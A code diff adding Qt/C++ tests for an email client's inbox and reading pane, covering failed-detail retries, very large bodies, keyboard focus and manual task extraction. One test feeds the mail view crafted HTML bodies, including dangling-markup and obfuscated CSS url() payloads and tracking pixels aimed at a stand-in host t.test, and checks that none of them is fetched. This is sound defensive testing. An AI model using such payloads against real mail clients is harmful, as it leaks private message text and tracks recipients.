@@ -158,6 +158,8 @@ struct Harness
     ClientEvents events;
     Toasts toasts{&events, &language};
     Mailbox mailbox;
+    bool failDetail = false;    // the detail of p1 answers 500
+    bool autoExtract = true;    // the task-extraction setting
     std::unique_ptr<InboxController> inbox;
     std::unique_ptr<ReadingPane> pane;
     std::unique_ptr<MailFrameHost> frame;
@@ -215,6 +217,10 @@ struct Harness
         const QStringList parts = path.split('/', Qt::SkipEmptyParts);
         if (path == "/emails")
             return {200, json(mailbox.list)};
+        if (failDetail && path == "/emails/p1")
+            return {500, R"({"detail": "Intern fejl"})", "application/json", "Internal Server Error"};
+        if (path == "/task-extraction/settings")
+            return {200, autoExtract ? R"({"auto_extract_tasks": true})" : R"({"auto_extract_tasks": false})"};
         if (path == "/integrations")
             return {200, R"([{"type": "gmail", "connected": true, "metadata": {}}])"};
         if (path == "/emails/folders")
@@ -476,6 +482,174 @@ private Q_SLOTS:
             h.view.setColor(themeName == "dark" ? QColor("#0B0B0E") : QColor("#F7F7F8"));
             h.snapshot("inbox-relationship-" + themeName + "-da");
         }
+        VELKO_VERIFY_NO_QML_WARNINGS(*h.gate);
+    }
+
+    // Crafted bodies in the real view: every request it makes is recorded, and the canary
+    // host (t.test) is never asked for; the mail's plain <img> is.
+    void hostileBodiesAskForPlainImagesOnly_data()
+    {
+        QTest::addColumn<QString>("body");
+        const QString ok = "<img src=\"https://img.test/ok.png\" width=\"40\" height=\"40\">";
+        QTest::newRow("dangling quote") << "<p>Hej</p>" + ok + "<img src='https://t.test/leak?q=<p>Kode 4411</p><p>Mvh Anna</p>";
+        QTest::newRow("unfinished tag") << "<p>Hej</p>" + ok + "<img src=https://t.test/x.gif";
+        QTest::newRow("CSS url() forms")
+            << "<style>.a{background:url(https://t.test/1.gif)} .b{background:u\\72 l(https://t.test/2.gif)}"
+               " .c{background:image-set(\"https://t.test/3.gif\" 1x)} .d{background:u/**/rl(//t.test/4.gif)}</style>"
+               "<div class=a>a</div><div class=b>b</div><div class=c>c</div><div class=d>d</div>"
+               "<div style=\"background-image:url('https://t.test/5.gif')\">e</div>"
+               "<table background=\"https://t.test/6.gif\"><tr><td background=\"https://t.test/7.gif\">f</td></tr></table>" + ok;
+        QTest::newRow("pixels, srcset and sources")
+            << "<img src=\"https://t.test/pixel.gif\" width=\"1\" height=\"1\"><img srcset=\"https://t.test/s.gif 1x\" src=\"https://img.test/ok.png\">"
+               "<picture><source srcset=\"https://t.test/p.gif\">" + ok + "</picture>";
+        QTest::newRow("image addresses with markup") << "<img src=\"https://t.test/a?<b>x\"><img src=\"https://t.test/b\nKode\">" + ok;
+    }
+    void hostileBodiesAskForPlainImagesOnly()
+    {
+        QFETCH(QString, body);
+        Harness h;
+        QTRY_VERIFY_WITH_TIMEOUT(h.inbox->rows()->rowCount() > 0, 10000);
+        h.mailbox.details.insert("h1", QJsonObject{{"id", "h1"}, {"body_html", body}});
+        QVERIFY(h.open("h1", "html"));
+        QTRY_VERIFY_WITH_TIMEOUT(h.frameLoaded(), 15000);
+        const auto asked = [&h](const QString &part) {
+            for (const MailRequestGuard::Seen &request : h.frame->guard().seen()) {
+                if (request.url.toString().contains(part))
+                    return true;
+            }
+            return false;
+        };
+        QTRY_VERIFY_WITH_TIMEOUT(asked("img.test/ok.png"), 10000);
+        QTRY_VERIFY(!h.item("mailFrameView")->property("loading").toBool());
+        for (const MailRequestGuard::Seen &request : h.frame->guard().seen()) {
+            const QString url = request.url.toString();
+            QVERIFY2(!url.contains("t.test"), qPrintable(url));
+            if (request.allowed)
+                QVERIFY2(request.resourceType == 4 /* image */ || url.startsWith("data:text/html"), qPrintable(url));
+        }
+        const QString html = h.item("mailFrame")->property("documentHtml").toString();
+        QVERIFY2(!html.contains("t.test") && !html.contains("4411"), qPrintable(html.right(400)));
+        VELKO_VERIFY_NO_QML_WARNINGS(*h.gate);
+    }
+
+    // Bodies past what one address can carry still show: the frame loads, and shows the
+    // mail's start (an inline picture of megabytes is left out, the text around it stays).
+    void largeBodiesShow_data()
+    {
+        QTest::addColumn<QString>("body");
+        QTest::addColumn<QString>("starts");
+        QTest::addColumn<int>("minHeight");
+        QTest::newRow("one long paragraph") << QString("<p>Start " + QString("lang tekst ").repeated(300000) + "</p>")
+                                            << "<p>Start lang tekst" << 1000;
+        QTest::newRow("non-Latin newsletter")
+            << QString("<h1>\u041D\u043E\u0432\u043E\u0441\u0442\u0438</h1>"
+                       + QString("<p>\u041F\u0440\u0438\u0432\u0435\u0442, \u044D\u0442\u043E \u043D\u043E\u0432\u043E\u0441\u0442\u0438 \u6F22\u5B57</p>").repeated(60000))
+            << "<h1>\u041D\u043E\u0432" << 1000;
+        QTest::newRow("3 MB inline image")
+            << QString("<p>Se billedet</p><img src=\"data:image/png;base64," + QString("A").repeated(3 * 1024 * 1024) + "\"><p>Mvh Anna</p>")
+            << "<p>Se billedet</p><p>Mvh Anna</p>" << 40;
+    }
+    void largeBodiesShow()
+    {
+        QFETCH(QString, body);
+        QFETCH(QString, starts);
+        QFETCH(int, minHeight);
+        Harness h;
+        QTRY_VERIFY_WITH_TIMEOUT(h.inbox->rows()->rowCount() > 0, 10000);
+        h.mailbox.details.insert("h1", QJsonObject{{"id", "h1"}, {"body_html", body}});
+        QVERIFY(h.open("h1", "html"));
+        QTRY_VERIFY_WITH_TIMEOUT(h.frameLoaded(), 30000);
+        const QString html = h.item("mailFrame")->property("documentHtml").toString();
+        QVERIFY2(html.section("<div class=\"velko-body\">", 1).startsWith(starts), qPrintable(html.section("<div class=\"velko-body\">", 1).left(120)));
+        QQuickItem *view = h.item("mailFrameView");
+        QTRY_VERIFY2(view->property("contentsSize").toSizeF().height() >= minHeight,
+                     qPrintable(QString::number(view->property("contentsSize").toSizeF().height())));
+        VELKO_VERIFY_NO_QML_WARNINGS(*h.gate);
+    }
+
+    // A mail whose detail fails says so in the pane and opens on retry.
+    void failedDetailShowsWhyAndRetries()
+    {
+        Harness h;
+        QTRY_VERIFY_WITH_TIMEOUT(h.inbox->rows()->rowCount() > 0, 10000);
+        h.failDetail = true;
+        h.inbox->activateRow(h.rowOf("p1"));
+        QTRY_VERIFY_WITH_TIMEOUT(h.pane->detailFailed(), 15000);
+        QQuickItem *failed = h.item("paneDetailFailed");
+        QVERIFY(failed && failed->isVisible());
+        QVERIFY(!h.pane->detailError().isEmpty());
+        for (const QString &themeName : {QStringLiteral("light"), QStringLiteral("dark")}) {
+            test::await(h.theme.setThemeAsync(themeName));
+            h.view.setColor(themeName == "dark" ? QColor("#0B0B0E") : QColor("#F7F7F8"));
+            h.snapshot("inbox-detail-failed-" + themeName + "-da");
+        }
+        h.failDetail = false;
+        h.pane->retryDetail();
+        QTRY_VERIFY(!h.pane->detailFailed());
+        QTRY_COMPARE(h.pane->bodyKind(), "text");
+        QVERIFY(!failed->isVisible());
+        VELKO_VERIFY_NO_QML_WARNINGS(*h.gate);
+    }
+
+    // After a click on a row, the mail view or the mail's text, the arrows move through the
+    // list again without a detour through the search field.
+    void keysReturnToTheListAfterClicks()
+    {
+        Harness h;
+        QTRY_VERIFY_WITH_TIMEOUT(h.inbox->rows()->rowCount() > 0, 10000);
+        const auto click = [&h](QQuickItem *item) {
+            QTest::mouseClick(&h.view, Qt::LeftButton, {}, item->mapToScene(QPointF(item->width() / 2, qMin(item->height() / 2, 40.0))).toPoint());
+        };
+        const auto arrowMoves = [&h] {
+            const int before = h.inbox->cursor();
+            QTest::keyClick(&h.view, before > 0 ? Qt::Key_Up : Qt::Key_Down);
+            return QTest::qWaitFor([&] { return h.inbox->cursor() != before; }, 2000);
+        };
+        QVERIFY(h.open("n1", "html"));
+        QTRY_VERIFY_WITH_TIMEOUT(h.frameLoaded(), 15000);
+        click(h.item("mailFrame"));
+        QVERIFY(arrowMoves());
+        QVERIFY(h.open("p1", "text"));
+        click(h.item("paneBodyText"));
+        QVERIFY(arrowMoves());
+        QQuickItem *list = h.item("inboxList");
+        QTest::mouseClick(&h.view, Qt::LeftButton, {}, list->mapToScene(QPointF(list->width() / 2, 30)).toPoint());
+        QVERIFY(arrowMoves());
+        // A field being typed in keeps its keys.
+        QQuickItem *search = h.item("inboxSearch");
+        click(search);
+        const int cursor = h.inbox->cursor();
+        QTest::keyClick(&h.view, Qt::Key_X);
+        QTRY_COMPARE(h.inbox->searchText(), "x");
+        QCOMPARE(h.inbox->cursor(), cursor);
+        VELKO_VERIFY_NO_QML_WARNINGS(*h.gate);
+    }
+
+    // With automatic extraction off, a mail without tasks offers extracting them by hand.
+    void tasksAreExtractedByHand()
+    {
+        Harness h;
+        h.autoExtract = false;
+        QTRY_VERIFY_WITH_TIMEOUT(h.inbox->rows()->rowCount() > 0, 10000);
+        QVERIFY(h.open("m1", "text"));
+        QTRY_VERIFY(!h.pane->autoExtractTasks());
+        QQuickItem *pill = h.item("paneTasks");
+        QTRY_VERIFY(pill->isVisible());
+        QCOMPARE(pill->property("text").toString(), "Udtræk opgaver");
+        QMetaObject::invokeMethod(pill, "toggle");
+        QQuickItem *offer = nullptr;
+        QTRY_VERIFY((offer = h.item("paneExtractTasks")) && offer->isVisible());
+        h.snapshot("inbox-extract-tasks-light-da");
+        QMetaObject::invokeMethod(h.item("paneExtractButton"), "clicked");
+        QTRY_COMPARE(h.asked("/tasks/extract").size(), 1);
+        const RecordedRequest *extract = nullptr;
+        for (const RecordedRequest &r : h.network.requests) {
+            if (r.url.path().endsWith("/tasks/extract"))
+                extract = &r;
+        }
+        QVERIFY(extract);
+        QCOMPARE(QJsonDocument::fromJson(extract->body).object().value("email_id").toString(), "m1");
+        QTRY_VERIFY(!h.pane->extractingTasks());
         VELKO_VERIFY_NO_QML_WARNINGS(*h.gate);
     }
 
